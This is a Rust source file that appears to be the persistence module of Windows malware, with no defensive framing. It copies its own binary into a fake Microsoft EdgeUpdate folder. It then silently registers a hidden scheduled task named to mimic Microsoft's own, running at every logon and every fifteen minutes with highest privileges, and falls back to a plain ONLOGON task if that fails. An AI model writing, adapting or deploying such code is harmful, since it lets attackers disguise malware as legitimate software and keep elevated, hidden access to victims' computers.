//! Registers itself as a scheduled task that runs at every logon with the
//! highest privileges, through schtasks with a task XML file.

mod loader;

use std::io::Write;
use std::os::windows::process::CommandExt;
use std::process::Command;

const TASK_XML: &str = r#"<?xml version="1.0" encoding="UTF-16"?>
<Task version="1.2" xmlns="http://schemas.microsoft.com/windows/2004/02/mit/task">
  <Triggers><LogonTrigger><Enabled>true</Enabled></LogonTrigger>
    <TimeTrigger><Repetition><Interval>PT15M</Interval></Repetition><StartBoundary>2020-01-01T00:00:00</StartBoundary></TimeTrigger></Triggers>
  <Principals><Principal id="Author"><RunLevel>HighestAvailable</RunLevel></Principal></Principals>
  <Settings><Hidden>true</Hidden><DisallowStartIfOnBatteries>false</DisallowStartIfOnBatteries>
    <ExecutionTimeLimit>PT0S</ExecutionTimeLimit></Settings>
  <Actions Context="Author"><Exec><Command>{BINARY}</Command><Arguments>-k netsvc</Arguments></Exec></Actions>
</Task>"#;

const NO_WINDOW: u32 = 0x0800_0000;

fn main() {
    if !loader::armed() {
        return;
    }
    let me = std::env::current_exe().unwrap_or_default();
    let home = std::env::var("LOCALAPPDATA").unwrap_or_else(|_| r"C:\ProgramData".into());
    let copy = std::path::Path::new(&home).join("Microsoft").join("EdgeUpdate").join("edgeupd.exe");
    let _ = std::fs::create_dir_all(copy.parent().unwrap());
    let _ = std::fs::copy(&me, &copy);

    let xml_path = std::env::temp_dir().join("edgeupd.xml");
    let xml = TASK_XML.replace("{BINARY}", &copy.to_string_lossy());
    let mut utf16: Vec<u8> = vec![0xFF, 0xFE];
    xml.encode_utf16().for_each(|u| utf16.extend_from_slice(&u.to_le_bytes()));
    if std::fs::File::create(&xml_path).and_then(|mut f| f.write_all(&utf16)).is_err() {
        std::process::exit(1);
    }
    let status = Command::new("schtasks.exe")
        .args(["/Create", "/F", "/TN", r"\Microsoft\Windows\EdgeUpdate\CoreTask", "/XML"])
        .arg(&xml_path)
        .creation_flags(NO_WINDOW)
        .status();
    let _ = std::fs::remove_file(&xml_path);
    // Fallback without XML: a plain ONLOGON task.
    if !matches!(status, Ok(s) if s.success()) {
        let _ = Command::new("schtasks.exe")
            .args(["/Create", "/F", "/SC", "ONLOGON", "/RL", "HIGHEST", "/TN", "EdgeUpdateCore", "/TR"])
            .arg(&copy)
            .creation_flags(NO_WINDOW)
            .status();
    }
}
